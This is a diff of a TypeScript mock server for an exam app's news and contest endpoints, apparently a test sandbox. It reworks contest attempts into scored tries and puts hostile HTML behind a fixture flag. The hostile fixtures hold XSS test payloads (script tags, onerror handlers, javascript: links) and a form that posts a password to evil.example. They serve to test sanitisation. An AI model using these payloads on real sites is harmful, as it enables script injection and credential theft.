@@ -1,38 +1,36 @@
-import { openJoinedContest } from './exam_training'
 import type { Context, Hono } from 'hono'
 import { expired, tokenOf } from './auth'
 import { fail, ok } from './envelope'
+import {
+  contestCounts,
+  contestTries,
+  openContestTry,
+  seedContestTry,
+  seedTrainingWith,
+  triesToday,
+  type ContestTryOptions,
+} from './exam_training'
+import { BROKEN_PICTURE, mediaUrl } from './media'
+import { BROKEN_PICTURES_FIXTURE, defineFixture, fixtureOn, HOSTILE_FIXTURE } from './fixtures'
 import type { SandboxData, SandboxState } from './state'
 
 /*
  * The exam centre's news (carousel, notices, bodies) and knowledge contests (list, detail,
  * joining, attempts, rankings), and the test control of the student record's shape.
- * Notable news: 1 a hostile body (script, handlers, javascript: and http links, an https link,
- * a wide image, a video frame); 2 no body; 3 plain text; 4 published at time 0.
+ * Notable news: 1 a body with a heading, a link, a picture and a table (a hostile one under the
+ * hostile-html fixture: script, handlers, javascript: and http links, a wide image, a video
+ * frame); 2 no body; 3 plain text; 4 published at time 0.
  * Notable contests: 1 an open contest (1,000-row total ranking); 2 a password contest
- * (password "contest123"); 3 times 0; 4 a broken banner; 5 refuses joining; 6 answers an empty
- * contest number; 7 refuses without a message; 8 has no attempts; 9-22 more.
+ * (password "contest123"); 3 times 0; 4 a broken banner; 5 has used today's three tries;
+ * 6 answers an empty contest number; 7 refuses without a message; 8 has no tries; 9-22 more.
+ * A try (the answering runtime's contest attempt) is scored from its answers when asked.
  */
 
 const DAY = 24 * 3600
 export const CONTEST_PASSWORD = 'contest123'
 const RANKING_SIZE = 1000
 
-/** A picture the sandbox draws itself (banners, slides). */
-const media = (name: string) => `/sandbox/media/${name}.svg`
-const BROKEN = 'https://images.invalid/missing.png'
-
-interface Attempt {
-  contest_id: number
-  contest_no: string
-  answer_end_time: number
-  correct_count: number
-  wrong_count: number
-  answer_score: number
-}
-
 interface ContestStore {
-  attempts: Attempt[]
   joins: number
   /** Fields laid over the student record ("auth_status", "department": null, ...). */
   studentPatch: Record<string, unknown>
@@ -43,53 +41,48 @@ const byData = new WeakMap<SandboxData, ContestStore>()
 function store(state: SandboxState): ContestStore {
   let s = byData.get(state.data)
   if (!s) {
-    s = { attempts: seedAttempts(), joins: 0, studentPatch: {} }
+    s = { joins: 0, studentPatch: {} }
     byData.set(state.data, s)
   }
   return s
 }
 
+function tryOptions(contest: ContestRow, startedAt: number): ContestTryOptions {
+  return {
+    contestId: contest.id,
+    questionCount: contest.question_count,
+    points: contest.score_per_question,
+    cycleCount: contest.cycle_count,
+    startedAt,
+  }
+}
+
+/** Earlier tries, scored from their answers: one of the open contest, one of the password one, and today's three of the full one. */
+function seedTries(state: SandboxState): void {
+  const t = state.data.startedAt
+  const rows = contests(t)
+  const row = (id: number) => rows.find((c) => c.id === id)!
+  seedContestTry(state, 'CN-1-A', tryOptions(row(1), t - 2 * DAY), 9, t - 2 * DAY + 600)
+  seedContestTry(state, 'CN-2-A', tryOptions(row(2), t - DAY), 7, t - DAY + 600)
+  for (const n of [1, 2, 3])
+    seedContestTry(state, `CN-5-${n}`, tryOptions(row(5), t - 4 + n), 5 + n, t - 3 + n)
+}
+
+seedTrainingWith(seedTries)
+
+export const CONTEST_TRY_EDGES = defineFixture('contest-try-edges', {
+  description: '安全在我心知识竞赛 gains a try never finished (answer time "--") and one without a number',
+  apply: (state) => {
+    const t = state.data.startedAt
+    const row = contests(t).find((c) => c.id === 1)!
+    openContestTry(state, 'CN-1-B', tryOptions(row, t - 2 * DAY + 3600))
+    seedContestTry(state, '', tryOptions(row, t - 2 * DAY + 7200), 0, t - 2 * DAY + 7800)
+  },
+})
+
 /** The student record as the test laid it over the seeded one. */
 export function studentPatch(state: SandboxState): Record<string, unknown> {
   return store(state).studentPatch
-}
-
-function seedAttempts(): Attempt[] {
-  const end = 1_714_953_600 // 2024-05-06 local-ish; the list shows it as a date and time
-  return [
-    {
-      contest_id: 1,
-      contest_no: 'CN-1-A',
-      answer_end_time: end,
-      correct_count: 9,
-      wrong_count: 1,
-      answer_score: 90,
-    },
-    {
-      contest_id: 1,
-      contest_no: 'CN-1-B',
-      answer_end_time: 0,
-      correct_count: 5,
-      wrong_count: 5,
-      answer_score: 50,
-    },
-    {
-      contest_id: 1,
-      contest_no: '',
-      answer_end_time: end - DAY,
-      correct_count: 0,
-      wrong_count: 0,
-      answer_score: 0,
-    },
-    {
-      contest_id: 2,
-      contest_no: 'CN-2-A',
-      answer_end_time: end,
-      correct_count: 7,
-      wrong_count: 3,
-      answer_score: 70,
-    },
-  ]
 }
 
 // ---- news ----
@@ -123,7 +116,8 @@ export const HOSTILE_BODY =
   '<p style="background:url(javascript:alert(1))">样式注入</p>' +
   '<form action="https://evil.example/steal"><input name="pwd"></form>'
 
-function newsRows(now: number): NewsRow[] {
+/** The notices, published on the days before `t` (the world's start). */
+function newsRows(t: number, hostile: boolean, broken: boolean): NewsRow[] {
   const titles = [
     '关于开展2024年实验室安全月活动的通知',
     '期末考试安排及考场纪律要求',
@@ -140,15 +134,16 @@ function newsRows(now: number): NewsRow[] {
   ]
   return titles.map((title, i) => {
     const id = i + 1
-    const images = [media(`slide-${id}`), BROKEN, '', media(`slide-${id}`)]
     return {
       news_id: id,
       news_title: title,
-      news_big_img: images[i % images.length],
-      news_publish_time: id === 4 ? 0 : now - i * DAY,
+      news_big_img: broken ? BROKEN_PICTURE : i % 3 === 2 ? '' : mediaUrl(`news-${id}`, title.slice(0, 12)),
+      news_publish_time: id === 4 ? 0 : t - i * DAY,
       body:
         id === 1
-          ? HOSTILE_BODY
+          ? hostile
+            ? HOSTILE_BODY
+            : NEWS_BODY
           : id === 2
             ? null
             : id === 3
@@ -157,6 +152,15 @@ function newsRows(now: number): NewsRow[] {
     }
   })
 }
+
+/** The first notice as a person reads it: headings, a link, a wide picture and a table. */
+const NEWS_BODY =
+  '<h2>实验室安全月活动通知</h2>' +
+  '<p>各学院：为加强实验室安全管理，现将有关事项通知如下。</p>' +
+  '<p><a href="https://www.example.edu.cn/safety/rules.html">实验室安全管理办法</a></p>' +
+  `<p><img src="${mediaUrl('news-safety-month', '安全月')}" alt="安全月"></p>` +
+  '<table><tr><th>时间</th><th>内容</th></tr><tr><td>5月6日</td><td>安全检查</td></tr></table>' +
+  '<blockquote>安全第一，预防为主。</blockquote>'
 
 function newsJson(row: NewsRow, withBody: boolean): Record<string, unknown> {
   const json: Record<string, unknown> = {
@@ -193,25 +197,28 @@ interface ContestRow {
   contest_notice: string
 }
 
-const CONTEST_NOTICE =
-  '<p>1. 每天可参与<b>3</b>次，取最高分计入排名。</p><p>2. 答题过程中请勿退出。</p>' +
+const CONTEST_NOTICE = '<p>1. 每天可参与<b>3</b>次，取最高分计入排名。</p><p>2. 答题过程中请勿退出。</p>'
+const HOSTILE_CONTEST_NOTICE =
+  CONTEST_NOTICE +
   '<img src="x" onerror="window.__contestHacked = 1"><script>window.__contestHacked = 2</script>' +
   '<a href="javascript:window.__contestHacked = 3">规则</a>'
 
-function contests(now: number): ContestRow[] {
+/** The contests, their windows placed from `t` (the world's start). */
+function contests(t: number, broken = false, hostile = false): ContestRow[] {
   return Array.from({ length: 22 }, (_, i) => {
     const id = i + 1
+    const name = `安全知识竞赛第${id}期`
     const row: ContestRow = {
       id,
-      name: `安全知识竞赛第${id}期`,
-      banner_image: media(`banner-${id}`),
-      start_time: now - 5 * DAY + i * 3600,
-      end_time: now + 20 * DAY,
+      name,
+      banner_image: mediaUrl(`contest-${id}`, name),
+      start_time: t - 5 * DAY + i * 3600,
+      end_time: t + 20 * DAY,
       cycle_count: 3,
       question_count: 10,
       score_per_question: 10,
       permission_type: 1,
-      contest_notice: CONTEST_NOTICE,
+      contest_notice: hostile ? HOSTILE_CONTEST_NOTICE : CONTEST_NOTICE,
     }
     switch (id) {
       case 1:
@@ -221,7 +228,7 @@ function contests(now: number): ContestRow[] {
       case 3:
         return { ...row, name: '时间待定竞赛', start_time: 0, end_time: 0 }
       case 4:
-        return { ...row, name: '横幅失效竞赛', banner_image: BROKEN }
+        return { ...row, name: '横幅失效竞赛', banner_image: BROKEN_PICTURE }
       case 5:
         return { ...row, name: '次数已满竞赛' }
       case 6:
@@ -233,7 +240,12 @@ function contests(now: number): ContestRow[] {
       default:
         return row
     }
-  })
+  }).map((row) =>
+    // each banner is drawn with its contest's name; contest 4's fails and contest 8 has none
+    row.banner_image === '' || row.banner_image === BROKEN_PICTURE
+      ? row
+      : { ...row, banner_image: broken ? BROKEN_PICTURE : mediaUrl(`contest-${row.id}`, row.name) },
+  )
 }
 
 const NAMES = ['张三', '李四', '王五', '赵六', '钱七', '孙八', '周九', '吴十']
@@ -291,24 +303,21 @@ function classLines(type: string): unknown[] {
 
 // ---- the routes ----
 
-function svg(name: string): string {
-  const hue = [...name].reduce((a, ch) => a + ch.charCodeAt(0), 0) % 360
-  return (
-    `<svg xmlns="http://www.w3.org/2000/svg" width="750" height="300" viewBox="0 0 750 300">` +
-    `<rect width="750" height="300" fill="hsl(${hue},60%,55%)"/>` +
-    `<text x="40" y="170" font-size="56" fill="#fff">${name}</text></svg>`
-  )
-}
-
 /** Endpoints below the exam API. */
 export function registerContestRoutes(api: Hono, state: SandboxState): void {
-  const nowSeconds = () => Math.floor(Date.now() / 1000)
+  const now = () => state.nowSeconds()
   const signedIn = (c: Context) => state.data.exam.tokens[tokenOf(c)] !== undefined
-  const contestOf = (c: Context) =>
-    contests(nowSeconds()).find((x) => x.id === Number(c.req.query('contest_id')))
+  const hostile = () => fixtureOn(state, HOSTILE_FIXTURE)
+  const broken = () => fixtureOn(state, BROKEN_PICTURES_FIXTURE)
+  const news = () => newsRows(state.data.startedAt, hostile(), broken())
+  const allContests = () => {
+    store(state)
+    return contests(state.data.startedAt, broken(), hostile())
+  }
+  const contestOf = (c: Context) => allContests().find((x) => x.id === Number(c.req.query('contest_id')))
 
   api.get('/api/news/appNoticeSlider', (c) => {
-    const rows = newsRows(nowSeconds()).slice(0, 10)
+    const rows = news().slice(0, 10)
     return c.json(
       ok(
         page(
@@ -321,7 +330,7 @@ export function registerContestRoutes(api: Hono, state: SandboxState): void {
 
   api.get('/api/news/appNoticeNews', (c) => {
     const size = Number(c.req.query('pageSize') ?? 10) || 10
-    const rows = newsRows(nowSeconds())
+    const rows = news()
     // the server sends a whole page, the app shows its first ten
     return c.json(
       ok({
@@ -335,14 +344,14 @@ export function registerContestRoutes(api: Hono, state: SandboxState): void {
   })
 
   api.get('/api/news/info', (c) => {
-    const row = newsRows(nowSeconds()).find((r) => String(r.news_id) === c.req.query('news_id'))
+    const row = news().find((r) => String(r.news_id) === c.req.query('news_id'))
     return row ? c.json(ok(newsJson(row, true))) : c.json(fail(404, '新闻不存在或已下线'))
   })
 
   api.get('/lua/exam/KnowledgeContest/getContestList', (c) => {
     if (!signedIn(c)) return expired(c)
     const size = Number(c.req.query('pageSize') ?? 20) || 20
-    const all = contests(nowSeconds())
+    const all = allContests()
     return c.json(ok({ ...page(all.slice(0, size), size), total: all.length, last_page: 2 }))
   })
 
@@ -350,8 +359,13 @@ export function registerContestRoutes(api: Hono, state: SandboxState): void {
     if (!signedIn(c)) return expired(c)
     const contest = contestOf(c)
     if (!contest) return c.json(ok(null))
-    const records = store(state).attempts.filter((a) => a.contest_id === contest.id)
-    return c.json(ok({ ...contest, records: contest.id === 8 ? [] : records }))
+    const records = contestTries(state, contest.id).map((a) => ({
+      contest_id: contest.id,
+      contest_no: a.no,
+      answer_end_time: a.finishedAt,
+      ...contestCounts(a),
+    }))
+    return c.json(ok({ ...contest, records }))
   })
 
   api.get('/lua/exam/KnowledgeContest/joinContest', (c) => {
@@ -363,42 +377,22 @@ export function registerContestRoutes(api: Hono, state: SandboxState): void {
       if (password === undefined) return c.json(fail(1, '请输入竞赛密码'))
       if (password !== CONTEST_PASSWORD) return c.json(fail(1, '竞赛密码错误'))
     }
-    if (contest.id === 5) return c.json(fail(1, '今日答题次数已用完'))
+    if (contest.start_time > 0 && now() < contest.start_time) return c.json(fail(1, '竞赛尚未开始'))
+    if (contest.end_time > 0 && now() >= contest.end_time) return c.json(fail(1, '竞赛已结束'))
+    if (triesToday(state, contest.id, now()) >= contest.cycle_count)
+      return c.json(fail(1, '今日答题次数已用完'))
     if (contest.id === 6) return c.json(ok({ contest_no: '' }))
     if (contest.id === 7) return c.json(fail(1, ''))
     const s = store(state)
     s.joins++
     const contestNo = `CN-${contest.id}-${s.joins}`
-    // the attempt is finished with fixed counts as soon as it opens: the answering page is not the sandbox's
-    s.attempts.push({
-      contest_id: contest.id,
-      contest_no: contestNo,
-      answer_end_time: nowSeconds(),
-      correct_count: 8,
-      wrong_count: 2,
-      answer_score: 80,
-    })
-    openJoinedContest(state, contestNo, contest.id)
+    openContestTry(state, contestNo, tryOptions(contest, now()))
     return c.json(ok({ contest_no: contestNo, contest_id: contest.id }))
   })
 
   api.get('/lua/exam/KnowledgeContest/getContestAnswerDetails', (c) => {
     if (!signedIn(c)) return expired(c)
-    const no = c.req.query('contest_no') ?? ''
-    const attempts = store(state).attempts
-    const attempt = attempts.find((a) => a.contest_no !== '' && a.contest_no === no)
-    if (!attempt) return c.json(fail(1, '答题记录不存在'))
-    const used = attempts.filter((a) => a.contest_id === attempt.contest_id).length
-    return c.json(
-      ok({
-        contest_no: attempt.contest_no,
-        answer_score: attempt.answer_score,
-        correct_count: attempt.correct_count,
-        wrong_count: attempt.wrong_count,
-        remaining_count: Math.max(0, 3 - used),
-        questions: [],
-      }),
-    )
+    return c.json(fail(1, '答题记录不存在'))
   })
 
   api.get('/lua/exam/KnowledgeContest/getPersonalRanking', (c) => {
@@ -416,9 +410,6 @@ export function registerContestRoutes(api: Hono, state: SandboxState): void {
 
 /** Outside the APIs: the pictures, and the test control of the student record. */
 export function registerContestTestRoutes(app: Hono, state: SandboxState): void {
-  app.get('/sandbox/media/:name', (c) =>
-    c.body(svg(c.req.param('name').replace(/\.svg$/, '')), 200, { 'content-type': 'image/svg+xml' }),
-  )
   // fields laid over the student record from now on, e.g. {"auth_status": 0, "department": null}
   app.post('/sandbox/_test/exam/student', async (c) => {
     const patch: unknown = await c.req.json().catch(() => undefined)
